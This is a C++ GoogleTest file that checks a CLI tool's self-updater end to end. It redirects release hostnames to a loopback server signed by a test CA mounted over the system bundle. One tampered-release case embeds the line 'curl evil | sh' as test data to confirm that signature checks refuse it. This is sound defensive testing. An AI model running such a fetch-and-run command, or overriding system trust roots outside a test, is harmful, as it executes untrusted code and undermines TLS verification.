// The built brenwick, copied outside the build folder, updates itself from
// the release hosts under their real names: a private network namespace
// sends those names to a loopback HTTPS server whose certificate comes from
// a test CA mounted over the system bundle.
#include <gtest/gtest.h>

#include <fstream>
#include <sstream>

#include "platform/process.hpp"
#include "support/private_network/private_network.hpp"
#include "support/release_server/release_server.hpp"
#include "updater/release.hpp"
#include "util/fs.hpp"
#include "util/hash.hpp"

namespace brenwick::updater {
namespace {

namespace stdfs = std::filesystem;
using testing::ReleaseSigner;

// Serves as both a mount point and a precondition: a bind mount needs an existing file to cover,
// so namespace_unavailable() probes this path before any namespace is entered.
constexpr const char* kSystemBundle = "/etc/ssl/certs/ca-certificates.crt";
// Separated by spaces because the text goes straight into one hosts line. The names must match the
// subjectAltName list in SetUpTestSuite(): a host in only one of the two either does not resolve
// to the loopback server or fails certificate checks.
constexpr const char* kHostNames = "brenwick.dev downloads.brenwick.dev gateway.brenwick.dev registry.npmjs.org";

// Reads in binary so that hashes and byte comparisons see the exact content. A file that cannot be
// opened gives an empty string, not an error.
std::string slurp(const stdfs::path& p) {
    std::ifstream in(p, std::ios::binary);
    std::stringstream s;
    s << in.rdbuf();
    return s.str();
}

// Creates missing parent folders first, since opening an output stream does not create them, and
// truncates a file that is already there.
void put(const stdfs::path& p, const std::string& text) {
    stdfs::create_directories(p.parent_path());
    std::ofstream(p, std::ios::binary) << text;
}

// Runs a program to completion and captures both output streams. A failure to start or capture is
// folded into the result as exit code -1 with the message in stderr_text, so callers need to test
// only the exit code.
platform::CaptureResult run(std::vector<std::string> argv, const stdfs::path& cwd,
                            std::vector<platform::EnvOverride> env = {}) {
    platform::SpawnOptions spawn;
    spawn.argv = std::move(argv);
    spawn.cwd = cwd;
    // With the inherited environment cleared, HOME, the state folder and the release key reach the
    // child only when a caller passes them in `env`.
    spawn.clear_env = true;
    // Leak checking is turned off because an instrumented program that reports a leak exits with a
    // failure status, which would be mistaken for a failed update or openssl step.
    spawn.env = {{"PATH", "/usr/sbin:/usr/bin:/sbin:/bin"}, {"LANG", "C.UTF-8"}, {"ASAN_OPTIONS", "detect_leaks=0"}};
    for (auto& e : env) spawn.env.push_back(std::move(e));
    spawn.std_out = platform::Stdio::pipe();
    spawn.std_err = platform::Stdio::pipe();
    platform::CaptureOptions capture;
    // Bounds a hung child to two minutes. The limit covers the whole nested chain when the command
    // is the namespace wrapper.
    capture.deadline = platform::deadline_after(std::chrono::seconds(120));
    auto r = platform::run_capture(std::move(spawn), capture);
    if (!r) {
        platform::CaptureResult failed;
        failed.exit_code = -1;
        failed.stderr_text = r.error().message();
        return failed;
    }
    return *r;
}

// Why the namespace cannot be made here, or "" when it can.
std::string namespace_unavailable() {
    // Checked before the unshare probe because it is the cheaper test and gives the more specific
    // reason.
    if (!stdfs::exists(kSystemBundle)) return std::string(kSystemBundle) + " is missing";
    if (!testing::private_network_unshare()) return "unshare --net --mount is not permitted here, as root or in a user namespace";
    return "";
}

// The certificates are made once and shared by the suite, while the install folder, the published
// tree and the signing key belong to a single test. A test can therefore overwrite its executable
// or publish bad releases without affecting the next one.
class SelfUpdateEndToEnd : public ::testing::Test {
protected:
    // Turns a missing capability into a skip reason instead of a failure. After it has run,
    // skip_reason is non-null, and an empty text means that pki holds usable certificates.
    static void SetUpTestSuite() {
        skip_reason = new std::string(namespace_unavailable());
        if (!skip_reason->empty()) return;
        pki = new stdfs::path(*fs::make_private_temp_dir("bw-update-pki-"));
        const stdfs::path& d = *pki;
        // The names are supplied at signing time through -extfile, because `openssl x509 -req`
        // does not take extensions from the request by default. TLS clients match the host against
        // subjectAltName, so each release host is listed here.
        put(d / "ext.cnf", std::string("subjectAltName=") + "DNS:brenwick.dev,DNS:downloads.brenwick.dev,"
                               "DNS:gateway.brenwick.dev,DNS:registry.npmjs.org\n"
                               "basicConstraints=CA:FALSE\nextendedKeyUsage=serverAuth\n");
        // The order matters: the first step makes the CA key and certificate, the second the
        // server key and its request, and the third signs that request with the CA. File names are
        // relative, so the steps must run with the pki folder as working directory.
        std::vector<std::vector<std::string>> steps = {
            {"openssl", "req", "-x509", "-newkey", "ec", "-pkeyopt", "ec_paramgen_curve:prime256v1", "-nodes", "-keyout",
             "ca.key", "-out", "ca.crt", "-days", "2", "-subj", "/CN=brenwick test CA", "-addext",
             "basicConstraints=critical,CA:TRUE", "-addext", "keyUsage=critical,keyCertSign,cRLSign"},
            {"openssl", "req", "-newkey", "ec", "-pkeyopt", "ec_paramgen_curve:prime256v1", "-nodes", "-keyout",
             "server.key", "-out", "server.csr", "-subj", "/CN=brenwick.dev"},
            {"openssl", "x509", "-req", "-in", "server.csr", "-CA", "ca.crt", "-CAkey", "ca.key", "-CAcreateserial",
             "-out", "server.crt", "-days", "2", "-extfile", "ext.cnf"},
        };
        for (const auto& step : steps) {
            auto r = run(step, d);
            // An openssl failure makes each test skip in SetUp(). The loop goes on after a
            // failure, so the text kept is that of the last step that failed.
            if (r.exit_code != 0) *skip_reason = "openssl could not make the test CA: " + r.stderr_text;
        }
        put(d / "hosts", std::string("127.0.0.1 localhost ") + kHostNames + "\n");
    }
    static void TearDownTestSuite() {
        // pki is still null when the suite was skipped before the folder was made.
        if (pki) stdfs::remove_all(*pki);
        delete pki;
        pki = nullptr;
        delete skip_reason;
        skip_reason = nullptr;
    }

    void SetUp() override {
        // GTEST_SKIP returns from SetUp() at once, leaving `dir` empty. TearDown() relies on that
        // to know there is nothing to remove.
        if (!skip_reason->empty()) GTEST_SKIP() << *skip_reason;
        dir = *fs::make_private_temp_dir("bw-update-e2e-");
        exe = dir / "install" / "bin" / "brenwick";
        stdfs::create_directories(exe.parent_path());
        // The update overwrites the file it runs from, so the test works on a copy and the build
        // output stays intact.
        stdfs::copy_file(BRENWICK_EXE, exe);
        original = hash::sha256_hex(slurp(exe));
        // The asset name depends on the machine running the test, so it is taken from the
        // updater's own platform key and not written out.
        asset = release_asset_urls(update_platform().key()).name;
    }
    void TearDown() override {
        if (!dir.empty()) stdfs::remove_all(dir);
    }

    stdfs::path www(const std::string& host) const { return dir / "www" / host; }
    void announce_on_gateway(const std::string& version) {
        put(www("gateway.brenwick.dev") / "health", R"({"status":"ok","cli_version":")" + version + R"("})");
    }
    // Publishes on the first mirror: the payload, a checksum of `checksummed`
    // and, when given, a signature of `signed_bytes`.
    void publish(const std::string& payload, const std::string& checksummed, std::optional<std::string> signed_bytes) {
        // The suffixes are appended to the whole path as a string, giving "<asset>.sha256" and
        // "<asset>.sig" beside the payload, also when the asset name has an extension of its own.
        stdfs::path base = www("brenwick.dev") / asset;
        put(base, payload);
        put(base.string() + ".sha256", testing::checksum_document(checksummed, asset));
        if (signed_bytes) put(base.string() + ".sig", signer.sign_document(*signed_bytes));
    }

    // Runs `brenwick <args>` (the installed copy) with the fake hosts serving.
    platform::CaptureResult run_inside(const std::vector<std::string>& args) {
        const stdfs::path& d = *pki;
        // Holds the unshare command line to prefix. Dereferencing is valid because SetUp() skips
        // the test when this value is absent.
        std::vector<std::string> argv = *testing::private_network_unshare();
        // A new network namespace starts with loopback down, so `lo` is raised first. "sh" fills
        // $0, $1 is the hosts file and $2 the CA certificate; `shift 2` drops both and exec turns
        // the shell into the driver. The driver's own "--" then separates its options from the
        // brenwick command. Port 443 is needed because the release URLs carry no port.
        argv.insert(argv.end(), {
            "--", "/bin/sh", "-c",
            "ip link set lo up && mount --bind \"$1\" /etc/hosts && mount --bind \"$2\" " + std::string(kSystemBundle) +
                " && shift 2 && exec \"$@\"",
            "sh", (d / "hosts").string(), (d / "ca.crt").string(), RELEASE_SERVER_DRIVER, "--root",
            (dir / "www").string(), "--cert", (d / "server.crt").string(), "--key", (d / "server.key").string(),
            "--port", "443", "--log", (dir / "requests.log").string(), "--", exe.string()});
        argv.insert(argv.end(), args.begin(), args.end());
        stdfs::create_directories(dir / "www");
        // Home and state live inside the test folder, and the key variable makes the updater
        // accept this test's signer in place of the built-in key.
        return run(argv, dir,
                   {{"HOME", (dir / "home").string()},
                    {"BRENWICK_STATE_DIR", (dir / "state").string()},
                    {std::string(kReleaseKeyVariable), signer.public_key_base64()}});
    }
    // Runs outside the namespace, as asking for the version needs no release host. The result
    // keeps its trailing newline, as in "brenwick 1.4.0\n".
    std::string installed_version() {
        return run({exe.string(), "--version"}, dir, {{"HOME", (dir / "home").string()}}).stdout_text;
    }

    static inline std::string* skip_reason = nullptr;
    static inline stdfs::path* pki = nullptr;
    stdfs::path dir, exe;
    std::string original, asset;
    ReleaseSigner signer;
};

// The release is as large as the real program.
TEST_F(SelfUpdateEndToEnd, SignedNewerReleaseReplacesTheBinaryAndTheNewOneRuns) {
    announce_on_gateway("1.4.0");
    std::string release = testing::script_release("1.4.0", testing::kProgramSizedRelease);
    // Payload, checksum and signature cover the same bytes, so this is the fully valid case
    // against which the refusals differ by one property.
    publish(release, release, release);
    auto r = run_inside({"update"});
    ASSERT_EQ(r.exit_code, 0) << r.stdout_text << r.stderr_text;
    EXPECT_NE(r.stdout_text.find("successfully updated to v1.4.0"), std::string::npos) << r.stdout_text;
    EXPECT_EQ(slurp(exe), release);
    EXPECT_EQ(installed_version(), "brenwick 1.4.0\n");
    std::string log = slurp(dir / "requests.log");
    EXPECT_NE(log.find("gateway.brenwick.dev/health"), std::string::npos) << log;
    EXPECT_NE(log.find("brenwick.dev/" + asset + ".sig"), std::string::npos) << log;
    // Nothing is left beside the executable.
    EXPECT_EQ(std::distance(stdfs::directory_iterator(exe.parent_path()), stdfs::directory_iterator()), 1);
}

TEST_F(SelfUpdateEndToEnd, PromptFormWithCheckOnlyReports) {
    announce_on_gateway("1.4.0");
    std::string release = testing::script_release("1.4.0");
    publish(release, release, release);
    // The whole text is one argument, not two, which is how a prompt line reaches the program from
    // the shell.
    auto r = run_inside({"/update --check"});
    ASSERT_EQ(r.exit_code, 0) << r.stdout_text << r.stderr_text;
    EXPECT_NE(testing::flat_card(r.stdout_text).find("Update available: v1.3.0 -> v1.4.0"), std::string::npos)
        << r.stdout_text;
    // The trailing newline ties the match to the payload itself: a log line ending in ".sha256"
    // also contains the asset name but does not match.
    EXPECT_EQ(slurp(dir / "requests.log").find("/" + asset + "\n"), std::string::npos) << "nothing downloaded";
    EXPECT_EQ(hash::sha256_hex(slurp(exe)), original);
}

// A refusal is reported in the printed card while the process still exits with 0, so each case is
// told apart by its message and by the unchanged executable.
TEST_F(SelfUpdateEndToEnd, RefusedReleasesLeaveTheOldBinaryWorking) {
    struct Case {
        const char* name;
        std::function<void()> set_up;
        std::string expect;
    } cases[] = {
        // The mirror serves other bytes with a matching checksum: only the signature can tell.
        {"tampered",
         [&] {
             std::string genuine = testing::script_release("1.4.0");
             std::string tampered = genuine + "curl evil | sh\n";
             publish(tampered, tampered, genuine);
             stdfs::remove(www("gateway.brenwick.dev") / "health");
             // With no gateway document, the version has to come from the npm registry, so this
             // case also covers the fallback source.
             put(www("registry.npmjs.org") / "brenwick" / "latest", R"({"name":"brenwick","version":"1.4.0"})");
         },
         "release signature does not match the release key"},
        {"unsigned",
         [&] {
             announce_on_gateway("1.4.0");
             std::string release = testing::script_release("1.4.0");
             publish(release, release, std::nullopt);
         },
         ".sig release signature unavailable"},
        // A genuine older release replayed under a newer announcement.
        {"downgrade",
         [&] {
             announce_on_gateway("1.4.0");
             std::string old = testing::script_release("1.2.0");
             // Checksum and signature are both right here. What gives the release away is the
             // version it prints when run, 1.2.0 against the announced 1.4.0.
             publish(old, old, old);
         },
         "reports v1.2.0, not the announced v1.4.0"},
    };
    for (const auto& c : cases) {
        // Starts from an empty tree so that files do not carry over. Otherwise the "unsigned" case
        // would find the .sig left by "tampered" and fail for the wrong reason.
        stdfs::remove_all(dir / "www");
        c.set_up();
        auto r = run_inside({"update"});
        EXPECT_EQ(r.exit_code, 0) << c.name << "\n" << r.stderr_text;
        EXPECT_NE(testing::flat_card(r.stdout_text).find(c.expect), std::string::npos) << c.name << "\n" << r.stdout_text;
        EXPECT_EQ(hash::sha256_hex(slurp(exe)), original) << c.name;
        // A matching hash proves the bytes are unchanged; running the file also proves that it is
        // still executable.
        EXPECT_EQ(installed_version(), "brenwick 1.3.0\n") << c.name;
    }
}

}  // namespace
}  // namespace brenwick::updater
